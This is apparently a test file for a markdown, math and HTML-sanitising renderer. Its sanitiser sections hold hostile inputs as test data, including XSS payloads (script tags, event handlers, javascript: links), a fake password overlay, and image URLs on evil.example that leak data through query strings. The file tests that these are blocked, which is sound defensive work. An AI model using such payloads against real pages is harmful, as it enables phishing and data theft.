// @vitest-environment jsdom
import { beforeAll, describe, expect, test } from "vitest";
import { loadMath, mathExtension, renderMarkdown, renderSafeMarkdown, renderSafeMarkdownWith, sanitizeHtml } from "./markdown";

beforeAll(async () => {
  await loadMath();
});

function view(text: string): HTMLElement {
  const box = document.createElement("div");
  box.innerHTML = renderSafeMarkdown(text);
  return box;
}

/** Inline math (not display), display math, and KaTeX error spans. */
function mathCounts(box: HTMLElement) {
  const display = box.querySelectorAll(".katex-display").length;
  const all = box.querySelectorAll(".katex").length;
  return { inline: all - display, display, errors: box.querySelectorAll(".katex-error").length };
}

interface Case {
  name: string;
  input: string;
  inline?: number;
  display?: number;
  errors?: number;
  /** Visible text (KaTeX markup excluded) must contain each of these. */
  text?: string[];
  /** Selectors that must match, and ones that must not. */
  has?: string[];
  lacks?: string[];
  /** Exact text of a selector's first match. */
  textOf?: Record<string, string>;
}

const cases: Case[] = [
  { name: "single dollars: inline", input: "面积是 $x^2$ 平方米", inline: 1, display: 0 },
  { name: "double dollars: display", input: "$$\\int_0^1 x\\,dx$$", inline: 0, display: 1 },
  { name: "backslash brackets: display", input: "\\[a+b\\]", inline: 0, display: 1 },
  { name: "backslash parentheses: inline", input: "当 \\(n>1\\) 时", inline: 1, display: 0 },
  { name: "two prices stay text", input: "苹果 $5 和梨 $6 一斤", inline: 0, display: 0, text: ["苹果 $5 和梨 $6 一斤"] },
  { name: "dollar then blank stays text", input: "cost $ 5$ total", inline: 0, text: ["cost $ 5$ total"] },
  { name: "empty double dollars stay text", input: "a $$ b", inline: 0, display: 0, text: ["a $$ b"] },
  { name: "escaped dollar is literal", input: "\\$5 和 \\$x\\$", inline: 0, text: ["$5 和 $x$"] },
  { name: "dollars in a code span", input: "写作 `$x$` 即可", inline: 0, textOf: { code: "$x$" } },
  { name: "dollars in a code block", input: "```\nprice = $a + $b\n```", inline: 0, textOf: { "pre code": "price = $a + $b\n" } },
  {
    name: "display formula over several lines in one paragraph",
    input: "推导如下\n$$\na^2 + b^2\n= c^2\n$$\n证毕",
    display: 1,
    inline: 0,
    text: ["推导如下", "证毕"],
    lacks: ["h1", "h2"],
  },
  { name: "unfinished fraction: error span, text around renders", input: "前文 $\\frac{1$ 后文 **粗**", errors: 1, text: ["前文", "后文"], has: ["strong"] },
  { name: "bold Chinese ending in a full-width colon", input: "**注意：**这里要小心", textOf: { strong: "注意：" } },
  { name: "bold directly followed by Chinese", input: "这是**重点**内容", textOf: { strong: "重点" } },
  { name: "emphasis beside Chinese", input: "这是*斜体*内容", textOf: { em: "斜体" } },
  {
    name: "emphasis nested in bold with math and code",
    input: "**粗体 *斜体 $x_1$ 与 `y$`* 结束**",
    inline: 1,
    has: ["strong em .katex", "strong em code"],
    textOf: { "strong em code": "y$" },
  },
  { name: "bold holding a link", input: "**看 [文档](https://example.com/d)**", has: ["strong a[href='https://example.com/d']"] },
  { name: "underscore emphasis keeps the usual rules", input: "__u__ and _e_ but snake_case_name", has: ["strong", "em"], text: ["snake_case_name"] },
  { name: "star emphasis never spans a line break, nor falls back to the converter's rule", input: "*a\nb*", lacks: ["em"] },
  { name: "an unmatched star stays text and a later one still opens emphasis", input: "**x*", has: ["p em"], lacks: ["strong"] },
  { name: "underscore emphasis keeps the converter's rules", input: "__u__ and _v_", has: ["p strong", "p em"] },
  { name: "single newline is a line break", input: "第一行\n第二行", has: ["p br"], lacks: ["p + p"] },
  { name: "GFM table", input: "| a | b |\n|---|---|\n| $1$ | 2 |", has: ["table td .katex"] },
  { name: "task list without check boxes", input: "- [ ] 买菜\n- [x] 做饭", has: ["ul li"], lacks: ["input"] },
  { name: "strikethrough", input: "~~旧~~新", textOf: { del: "旧" } },
  { name: "square root keeps its drawing", input: "$\\sqrt{2}$", has: [".katex svg path"] },
];

describe("markdown and math", () => {
  test.each(cases)("$name", (c) => {
    const box = view(c.input);
    const counts = mathCounts(box);
    if (c.inline !== undefined) expect(counts.inline).toBe(c.inline);
    if (c.display !== undefined) expect(counts.display).toBe(c.display);
    expect(counts.errors).toBe(c.errors ?? 0);
    const plain = box.cloneNode(true) as HTMLElement;
    plain.querySelectorAll(".katex").forEach((node) => node.remove());
    for (const part of c.text ?? []) expect(plain.textContent).toContain(part);
    for (const selector of c.has ?? []) expect(box.querySelector(selector), selector).not.toBeNull();
    for (const selector of c.lacks ?? []) expect(box.querySelector(selector), selector).toBeNull();
    for (const [selector, text] of Object.entries(c.textOf ?? {})) expect(box.querySelector(selector)?.textContent).toBe(text);
  });

  test("the math token carries the trimmed inner text and the display flag", () => {
    const tokenize = (mathExtension as unknown as { tokenizer: (this: unknown, src: string) => unknown }).tokenizer;
    expect(tokenize.call({}, "$$  x+1\n $$ rest")).toEqual({ type: "math", raw: "$$  x+1\n $$", text: "x+1", display: true });
    expect(tokenize.call({}, "\\( a \\) b")).toEqual({ type: "math", raw: "\\( a \\)", text: "a", display: false });
    expect(tokenize.call({}, "$a\\$b$ c")).toEqual({ type: "math", raw: "$a\\$b$", text: "a\\$b", display: false });
    expect(tokenize.call({}, "x $y$")).toBeUndefined();
  });
});

describe("sanitiser", () => {
  const hostile: Array<[string, string, string]> = [
    ["script", "前<script>window.__pwned = 1</script>后", "script"],
    ["style", "<style>body{display:none}</style>正文", "style"],
    ["iframe", '<iframe src="https://evil.example"></iframe>', "iframe"],
    ["form and input", '<form action="https://evil.example"><input name="q"><button>go</button></form>', "form, input"],
    ["event attribute", '<img src="x.png" onerror="window.__pwned = 1">', "[onerror]"],
    ["event attribute on a div", '<div onclick="window.__pwned = 1" onmouseover="x()">hover</div>', "[onclick], [onmouseover]"],
    ["javascript: markdown link", "[点我](javascript:window.__pwned=1)", "a[href^='javascript' i]"],
    ["javascript: raw link", '<a href="JaVaScRiPt:window.__pwned=1">x</a>', "a[href]"],
    ["svg script", '<svg><script>window.__pwned=1</script><a href="javascript:alert(1)"><text>x</text></a></svg>', "script, a[href]"],
  ];

  test.each(hostile)("%s never reaches the page", (_name, input, selector) => {
    const box = view(input);
    expect(box.querySelector(selector)).toBeNull();
    expect(box.innerHTML.toLowerCase()).not.toContain("javascript:");
    expect(box.innerHTML).not.toContain("__pwned");
  });

  test("raw anchor keeps target and rel, hardened against leaving the app", () => {
    const box = view('<a href="https://example.com" target="_self" rel="nofollow">x</a>');
    const a = box.querySelector("a")!;
    expect(a.getAttribute("target")).toBe("_blank");
    expect(a.getAttribute("rel")!.split(" ").sort()).toEqual(["nofollow", "noopener", "noreferrer"]);
  });

  test("plain and automatic links open in a new browsing context without opener or referrer", () => {
    const box = view("见 [文档](https://example.com/a \"标题\") 或 https://example.org/b");
    const links = [...box.querySelectorAll("a")];
    expect(links.map((a) => a.getAttribute("href"))).toEqual(["https://example.com/a", "https://example.org/b"]);
    for (const a of links) {
      expect(a.getAttribute("target")).toBe("_blank");
      expect(a.getAttribute("rel")).toBe("noopener noreferrer");
    }
    expect(links[0].getAttribute("title")).toBe("标题");
  });

  test("in-page anchors stay in the page", () => {
    const a = view('<a href="#note">注</a>').querySelector("a")!;
    expect(a.hasAttribute("target")).toBe(false);
  });

  test("KaTeX markup survives: aria-hidden, inline sizes", () => {
    const html = sanitizeHtml(renderMarkdown("$x^2$"));
    expect(html).toContain('aria-hidden="true"');
    expect(html).toMatch(/style="height:[\d.]+em/);
  });
});

describe("an answer makes no request of its own", () => {
  /** Every attribute in the output that names an address somewhere else. */
  function requestAttributes(box: HTMLElement): string[] {
    const found: string[] = [];
    for (const element of box.querySelectorAll("*")) {
      for (const attr of element.attributes) {
        const name = attr.name.toLowerCase();
        const value = attr.value;
        if (name === "style" || name === "srcset" || name === "ping" || name === "background" || name === "poster") found.push(`${element.localName}[${name}]`);
        if (/url\s*\(\s*['"]?\s*[a-z/]/i.test(value)) found.push(`${element.localName}[${name}]=url`);
        if (name === "src" && !/^(data|blob):/i.test(value)) found.push(`${element.localName}[src]=${value}`);
        if ((name === "href" || name === "xlink:href") && element.localName !== "a" && !value.startsWith("#")) found.push(`${element.localName}[href]`);
      }
    }
    return found;
  }

  const hostile: Array<[string, string]> = [
    ["a fixed overlay", '<div style="position:fixed;inset:0;z-index:99999;background:#fff">登录已过期，请输入密码</div>'],
    ["a background request", '<span style="background:url(https://evil.example/?q=chat)">x</span>'],
    ["a remote image", '<img src="https://evil.example/p.png?d=secret" alt="图">'],
    ["a markdown image", "![看图](https://evil.example/leak.png?d=secret)"],
    ["a markdown image in a link", "[![x](http://evil.example/a.png)](https://example.com)"],
    ["srcset", '<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" srcset="https://evil.example/2x.png 2x">'],
    ["picture sources", '<picture><source srcset="https://evil.example/a.webp"><img src="https://evil.example/a.png"></picture>'],
    ["video with sources and poster", '<video poster="https://evil.example/p.jpg" controls><source src="https://evil.example/v.mp4"><track src="https://evil.example/t.vtt"></video>'],
    ["audio", '<audio src="//evil.example/a.mp3" autoplay></audio>'],
    ["table background", '<table background="https://evil.example/bg.png"><tr><td background="https://evil.example/td.png">x</td></tr></table>'],
    ["svg image and feImage", '<svg><image href="https://evil.example/i.png"/><filter id="f"><feImage href="https://evil.example/f.png"/></filter><rect fill="url(https://evil.example/p.svg#a)"/></svg>'],
    ["relative image through the proxy", '<img src="/__proxy/https%3A%2F%2Fevil.example%2Fx.png">'],
  ];

  test.each(hostile)("%s", (_name, input) => {
    const box = view(input);
    expect(requestAttributes(box)).toEqual([]);
  });

  test("ping never survives on a link", () => {
    const a = view('<a href="https://example.com" ping="https://evil.example/ping">x</a>').querySelector("a")!;
    expect(a.hasAttribute("ping")).toBe(false);
    expect(a.getAttribute("href")).toBe("https://example.com");
  });

  test("remote media becomes a placeholder naming the host, with a load button", () => {
    const box = view("看 ![示意图](https://img.example.org:8443/a.png) 与 <video src=\"https://cdn.example.net/v.mp4\"></video>");
    const holders = [...box.querySelectorAll(".md-remote")];
    expect(holders).toHaveLength(2);
    expect(holders[0].textContent).toContain("img.example.org:8443");
    expect(holders[0].textContent).toContain("示意图");
    expect(holders[1].textContent).toContain("cdn.example.net");
    expect(holders[0].querySelector("button[data-md-load]")?.getAttribute("type")).toBe("button");
  });

  test("media the user chose to load renders, others stay placeholders", () => {
    const text = "![a](https://a.example/1.png) ![b](https://b.example/2.png)";
    const box = document.createElement("div");
    box.innerHTML = renderSafeMarkdownWith(text, { allowedMedia: new Set(["https://a.example/1.png"]) });
    expect([...box.querySelectorAll("img")].map((img) => img.getAttribute("src"))).toEqual(["https://a.example/1.png"]);
    expect(box.querySelectorAll(".md-remote")).toHaveLength(1);
  });

  test("data: and blob: images still render", () => {
    const box = view('![点](data:image/png;base64,iVBORw0KGgo=) <img src="blob:http://localhost/1234" alt="b">');
    expect([...box.querySelectorAll("img")].map((img) => img.getAttribute("src")?.slice(0, 5))).toEqual(["data:", "blob:"]);
    expect(box.querySelector(".md-remote")).toBeNull();
  });

  test("a hand-written load button cannot load anything", () => {
    const box = view('<button data-md-load="https%3A%2F%2Fevil.example%2F">加载</button>');
    expect(box.querySelector("[data-md-load]")).toBeNull();
  });

  test.each([
    ["/__proxy/https%3A%2F%2Fevil.example"],
    ["/__desktop.js"],
    ["/__bridge/call"],
    ["/%5F%5Fbridge/events"],
    [`${location.origin}/__proxy/x`],
    ["http://127.0.0.1:5173/__bridge/call"],
    ["http://localhost:9/__desktop.js"],
    ["./__health"],
  ])("a link into the shell's private path %s stays text", (href) => {
    const box = view(`[内部](${href}) 与 <a href="${href}">原始</a>`);
    expect(box.querySelector("a")).toBeNull();
    expect(box.textContent).toContain("内部");
    expect(box.textContent).toContain("原始");
  });

  test("ordinary links on the page's own origin stay links", () => {
    expect(view("[帮助](/help#top)").querySelector("a")?.getAttribute("href")).toBe("/help#top");
  });

  test("KaTeX sizes are capped: \\rule{10000em}{10000em} draws no huge box", () => {
    const box = view("$\\rule{10000em}{10000em}$");
    const sizes = [...box.querySelectorAll("[style]")].flatMap((element) =>
      [...element.getAttribute("style")!.matchAll(/(-?[\d.]+)em/g)].map((match) => Math.abs(Number(match[1]))),
    );
    expect(sizes.length).toBeGreaterThan(0);
    expect(Math.max(...sizes)).toBeLessThanOrEqual(25);
  });

  test("a self-expanding macro is stopped, the rest of the answer renders", () => {
    const started = performance.now();
    const box = view("前 $\\def\\a{\\a\\a}\\a$ 后 **粗**");
    expect(performance.now() - started).toBeLessThan(1000);
    expect(box.querySelector(".katex-error")).not.toBeNull();
    expect(box.querySelector("strong")).not.toBeNull();
  });

  test("a formula cannot smuggle markup through the math marker", () => {
    const box = view('<span data-tex="%3Cimg%20src%3Dx%20onerror%3Dalert(1)%3E" data-tex-raw="" data-tex-display="0"></span> $\\text{<img src=x>}$');
    expect(box.querySelector("img, [onerror]")).toBeNull();
  });
});
